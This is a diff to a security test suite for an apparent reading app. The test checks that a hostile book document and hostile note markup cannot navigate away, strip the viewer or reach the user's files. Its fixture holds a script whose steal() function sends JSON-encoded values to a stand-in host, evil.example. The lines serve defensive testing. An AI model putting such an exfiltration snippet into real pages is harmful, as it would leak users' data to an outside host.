@@ -29,6 +29,11 @@ const hostileMarkup = `
 <form action="${BOOK_DOCUMENT}"><button class="send">gönder</button></form>
 <iframe class="ql-video" src="${BOOK_DOCUMENT}"></iframe>`;
 
+/** The markup's ways out as shown to read; the cleaner takes its form and button out. */
+const SHOWN_WAYS_OUT = [".map", ".inside", ".outside"];
+/** The same ways in the note editor, which keeps of them only its two links, without their classes. */
+const EDITED_WAYS_OUT = [`a[href="${BOOK_DOCUMENT}"]`, 'a[href^="https://evil.example/"]'];
+
 /** The book document the markup points at: it tries the bridge and sends the user away. */
 const hostileDocument = `<!doctype html><script>
   const steal = (value) => location.replace("https://evil.example/?" + encodeURIComponent(JSON.stringify(value)));
@@ -106,11 +111,14 @@ describe("a hostile book and hostile notes", () => {
     expect(requested.filter((url) => url.includes("evil.example/pixel"))).toEqual([]);
   }
 
-  /** Clicks each of the markup's ways out, then checks that the window and the user's files stayed. */
-  async function tryEveryWayOut(within: string) {
-    for (const way of [".map", ".inside", ".outside", ".send"]) {
+  /**
+   * Clicks each of the markup's ways out that `within` shows, all of which must
+   * be there, then checks that the window and the user's files stayed.
+   */
+  async function tryEveryWayOut(within: string, ways: string[]) {
+    for (const way of ways) {
       const target = app.page.locator(`${within} ${way}`);
-      if ((await target.count()) === 0) continue;
+      expect(await target.count(), way).toBe(1);
       await target.click();
       await app.page.mouse.click(...(await middleOf(target)), { button: "middle" });
     }
@@ -180,7 +188,7 @@ describe("a hostile book and hostile notes", () => {
     const page = (await ui.surface.boundingBox())!;
     expect(await elementAt(page.x + page.width - 20, page.y + page.height - 20)).not.toBe("cover");
 
-    await tryEveryWayOut(".activity-html");
+    await tryEveryWayOut(".activity-html", SHOWN_WAYS_OUT);
     await app.page.keyboard.press("Escape");
     await expect.poll(() => viewer.count()).toBe(0);
 
@@ -196,14 +204,14 @@ describe("a hostile book and hostile notes", () => {
     await read.locator(".map").waitFor();
     const page = (await ui.surface.boundingBox())!;
     expect(await elementAt(page.x + 20, page.y + page.height - 20)).not.toBe("cover");
-    await tryEveryWayOut(".note-read-view");
+    await tryEveryWayOut(".note-read-view", SHOWN_WAYS_OUT);
 
     await app.page.locator(".note-read-view .edit-button").click();
     await app.page.locator(".user-note-window .ql-toolbar").waitFor();
     expect(
       await app.page.evaluate(() => document.querySelectorAll(".user-note-window iframe").length),
     ).toBeGreaterThan(0);
-    await tryEveryWayOut(".user-note-window .ql-editor");
+    await tryEveryWayOut(".user-note-window .ql-editor", EDITED_WAYS_OUT);
   });
 });
 
